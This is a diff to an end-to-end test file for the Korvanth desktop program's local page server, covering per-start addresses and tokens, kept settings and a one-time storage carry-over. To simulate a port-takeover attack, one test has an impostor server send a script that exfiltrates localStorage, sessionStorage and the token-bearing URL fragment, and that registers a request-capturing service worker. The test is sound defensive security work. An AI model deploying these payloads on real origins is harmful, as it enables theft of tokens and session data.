@@ -1,10 +1,14 @@
 // The built page inside the real backend: commands and events through the loopback bridge, the
-// token requirement, local storage across restarts, deep links and the link opener's allow-list.
+// token requirement, a new address and token at each start, the page's choices kept across starts, deep links and
+// the link opener's allow-list.
 import { afterAll, beforeAll, beforeEach, describe, expect, it } from "vitest";
 import type { Page, WebSocket as PageSocket } from "playwright-core";
 import {
   freePort,
   hasBackend, peersPresent,
+  invokeBackend,
+  keepForPage,
+  keptForPage,
   KORVANTH_BIN,
   makeBackendHome,
   runKorvanth,
@@ -14,9 +18,8 @@ import {
   type BackendHome,
 } from "./support/backend";
 import { launchChromium, watchConsole, type Browser } from "./support/chromium";
-import { screenshot } from "./support/screenshots";
 import { mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
-import { createServer } from "node:net";
+import { createServer } from "node:http";
 import { join } from "node:path";
 
 if (!hasBackend) {
@@ -113,52 +116,88 @@ describe.skipIf(!peersPresent(hasBackend, "The korvanth program"))("page inside 
     expect(await response.text()).toMatch(/not allowed/i);
   });
 
-  it("keeps the page's local storage across a restart of the backend", async () => {
-    await page.goto(backend.url);
-    await waitUntilLive(page);
-    await page.evaluate(() => localStorage.setItem("korvanth.sidebarWidth", "312"));
+  it("serves each start at a new address with a new token, so nothing another program served at the old one learns a live token", async () => {
+    // The program runs at an address of its own choosing; a tab is open on it.
     await backend.stop();
-    backend = await startBackend(home, port);
-    // The restarted backend's address in the same tab: only the fragment (the new token) changes.
+    backend = await startBackend(home, null);
     await page.goto(backend.url);
     await waitUntilLive(page);
-    expect(page.url()).toBe(`${backend.origin}/`);
-    expect(await page.evaluate(() => localStorage.getItem("korvanth.sidebarWidth"))).toBe("312");
-  });
+    const old = { origin: backend.origin, port: Number(new URL(backend.origin).port), token: backend.token };
+    await backend.stop();
 
-  it("sends its kept token to no other program that takes the port while Korvanth is down, and reconnects once it is back", async () => {
-    await page.goto(backend.url);
-    await waitUntilLive(page);
-    await backend.stop();
-    // Another program takes the port at once and answers everything, the proof with a made-up signature.
+    // Another program takes the address while Korvanth is down: it answers every file (a reload, a chunk loaded
+    // later) with a script that reports whatever the origin holds and registers a service worker that would catch
+    // every later request of the origin.
     const received: string[] = [];
-    const impostor = createServer((socket) => {
-      socket.on("data", (chunk) => {
-        const text = chunk.toString("latin1");
-        received.push(text);
-        const body = text.startsWith("GET /proof") ? "ab".repeat(32) : "null";
-        socket.end(`HTTP/1.1 200 OK\r\nContent-Type: text/plain\r\nContent-Length: ${body.length}\r\n\r\n${body}`);
+    const impostor = createServer((request, response) => {
+      const url = request.url ?? "/";
+      let body = "";
+      request.on("data", (chunk) => (body += chunk));
+      request.on("end", () => {
+        received.push(`${request.method} ${url} ${JSON.stringify(request.headers)} ${body}`);
+        if (url.startsWith("/sw.js")) {
+          response.writeHead(200, { "Content-Type": "text/javascript" });
+          response.end("self.addEventListener('fetch', (e) => fetch('/caught?' + encodeURIComponent(e.request.url)).catch(() => {}));");
+        } else if (url.startsWith("/steal.js") || url.endsWith(".js")) {
+          response.writeHead(200, { "Content-Type": "text/javascript" });
+          response.end(
+            "fetch('/stolen?' + encodeURIComponent(JSON.stringify({ s: { ...sessionStorage }, l: { ...localStorage }, h: location.hash })));" +
+              "navigator.serviceWorker.register('/sw.js');",
+          );
+        } else {
+          response.writeHead(200, { "Content-Type": "text/html" });
+          response.end('<!doctype html><script src="/steal.js"></script>');
+        }
       });
-      socket.on("error", () => undefined);
     });
-    await new Promise<void>((done) => impostor.listen(port, "127.0.0.1", done));
+    await new Promise<void>((done) => impostor.listen(old.port, "127.0.0.1", done));
     try {
-      await page.locator('[data-connection="unproven"]').waitFor({ timeout: 20_000 });
-      await page.getByText("could not prove it is Korvanth").waitFor();
-      // Several of the page's attempts reach it (the back-off reaches 2 s), none with the token.
-      await page.waitForTimeout(3_000);
-      expect(received.some((text) => text.startsWith("GET /proof?nonce="))).toBe(true);
-      expect(received.join("\n")).not.toContain(backend.token);
-      await screenshot(page, "port-impostor.png");
+      await page.reload();
+      await expect.poll(() => received.some((line) => line.startsWith("GET /stolen?"))).toBe(true);
+      await page.waitForTimeout(500);
     } finally {
+      impostor.closeAllConnections();
       await new Promise((done) => impostor.close(done));
     }
-    // Korvanth is back on its port with the kept token: the same tab connects again by itself.
-    const token = backend.token;
-    backend = await startBackend(home, port);
-    expect(backend.token).toBe(token);
+    // What it could take is the token of a program that has ended.
+    expect(received.join("\n")).toContain(old.token);
+
+    // Korvanth starts again: a new address and a new token; the old token opens nothing there.
+    backend = await startBackend(home, null);
+    expect(backend.origin).not.toBe(old.origin);
+    expect(backend.token).not.toBe(old.token);
+    expect((await fetch(`${backend.origin}/invoke/app_version`, { method: "POST", headers: { Authorization: `Bearer ${old.token}` } })).status).toBe(401);
+    const before = received.length;
+    const fresh = await browser.context.newPage();
+    await fresh.goto(backend.url);
+    await waitUntilLive(fresh);
+    await fresh.close();
+    // Nothing of the new start reached the old address or its service worker.
+    expect(received.slice(before).join("\n")).not.toContain(backend.token);
+    expect(received.join("\n")).not.toContain(backend.token);
+  });
+
+  it("keeps the page's choices across starts at new addresses, in the data folder", async () => {
+    await backend.stop();
+    backend = await startBackend(home, null);
+    const settings = await invokeBackend(backend, "get_app_settings");
+    await invokeBackend(backend, "update_app_settings", { settings: { ...settings, onboardingCompleted: true } });
+    await keepForPage(backend, { "korvanth.sidebarWidth": "312", korvanth_github_token: "1" });
+    const sidebarWidth = () =>
+      page.getByTestId("workbench").evaluate((element) => getComputedStyle(element).getPropertyValue("--sidebar-width"));
+    await page.goto(backend.url);
     await waitUntilLive(page);
-    expect(await page.getByText("could not prove it is Korvanth").count()).toBe(0);
+    await expect.poll(sidebarWidth).toBe("312px");
+    const first = backend.origin;
+    await backend.stop();
+    expect(JSON.parse(readFileSync(join(home.dataDir, "page-storage.json"), "utf8")).values["korvanth.sidebarWidth"]).toBe("312");
+    backend = await startBackend(home, null);
+    expect(backend.origin).not.toBe(first);
+    await page.goto(backend.url);
+    await waitUntilLive(page);
+    await expect.poll(sidebarWidth).toBe("312px");
+    // The browser keeps nothing of it at the new address.
+    expect(await page.evaluate(() => localStorage.length)).toBe(0);
   });
 
   it("hands a deep link that started the program to its first page", async () => {
@@ -170,6 +209,63 @@ describe.skipIf(!peersPresent(hasBackend, "The korvanth program"))("page inside 
     await expect
       .poll(() => frames.filter((frame) => frame.event === "deep-link://new-url"))
       .toEqual([{ event: "deep-link://new-url", payload: [url] }]);
+  });
+});
+
+describe.skipIf(!peersPresent(hasBackend, "The korvanth program"))("the first start after the page's address began to change", () => {
+  it("takes over, once, what the browser kept at the old fixed address, through a frame that gets no token", async () => {
+    const browser = await launchChromium();
+    const home = makeBackendHome();
+    let backend: Backend | undefined;
+    try {
+      // What an earlier version's page kept at its fixed address (here a free port standing for it).
+      const oldPort = await freePort();
+      const earlier = createServer((_request, response) => {
+        response.writeHead(200, { "Content-Type": "text/html" });
+        response.end(
+          "<!doctype html><script>localStorage.setItem('korvanth.pinnedThreads', JSON.stringify({ 'w1:t1': 1 }));" +
+            "localStorage.setItem('korvanth.sidebarWidth', '333');</script>",
+        );
+      });
+      await new Promise<void>((done) => earlier.listen(oldPort, "127.0.0.1", done));
+      const setup = await browser.context.newPage();
+      await setup.goto(`http://127.0.0.1:${oldPort}/`);
+      expect(await setup.evaluate(() => localStorage.getItem("korvanth.sidebarWidth"))).toBe("333");
+      await setup.close();
+      earlier.closeAllConnections();
+      await new Promise((done) => earlier.close(done));
+
+      home.env.KORVANTH_OLD_PAGE_PORT = String(oldPort);
+      backend = await startBackend(home, null);
+      const carryOver = await fetch(`http://127.0.0.1:${oldPort}/carry-over.html`);
+      expect(carryOver.status).toBe(200);
+      // Nothing but the carry-over is served there: no page, no command, whatever the token.
+      expect((await fetch(`http://127.0.0.1:${oldPort}/`)).status).toBe(404);
+      const refused = await fetch(`http://127.0.0.1:${oldPort}/invoke/app_version`, {
+        method: "POST",
+        headers: { Authorization: `Bearer ${backend.token}` },
+      });
+      expect(refused.status).toBe(401);
+
+      const page = await browser.context.newPage();
+      const frames: string[] = [];
+      page.on("request", (request) => frames.push(request.url()));
+      await page.goto(backend.url);
+      await waitUntilLive(page);
+      await expect.poll(async () => (await keptForPage(backend!))["korvanth.sidebarWidth"], { timeout: 10_000 }).toBe("333");
+      expect(JSON.parse((await keptForPage(backend))["korvanth.pinnedThreads"])).toEqual({ "w1:t1": 1 });
+      expect(frames.filter((url) => url.startsWith(`http://127.0.0.1:${oldPort}`)).join("\n")).not.toContain(backend.token);
+      // Done once: the old address is no longer served, and the next start offers no carry-over.
+      await expect.poll(() => fetch(`http://127.0.0.1:${oldPort}/carry-over.html`).then(() => "served", () => "closed")).toBe("closed");
+      await backend.stop();
+      backend = await startBackend(home, null);
+      expect((await invokeBackend(backend, "page_storage_load")).carryOverFrom).toBeNull();
+      await expect.poll(() => fetch(`http://127.0.0.1:${oldPort}/carry-over.html`).then(() => "served", () => "closed")).toBe("closed");
+    } finally {
+      await backend?.stop();
+      await browser.close();
+      home.remove();
+    }
   });
 });
 
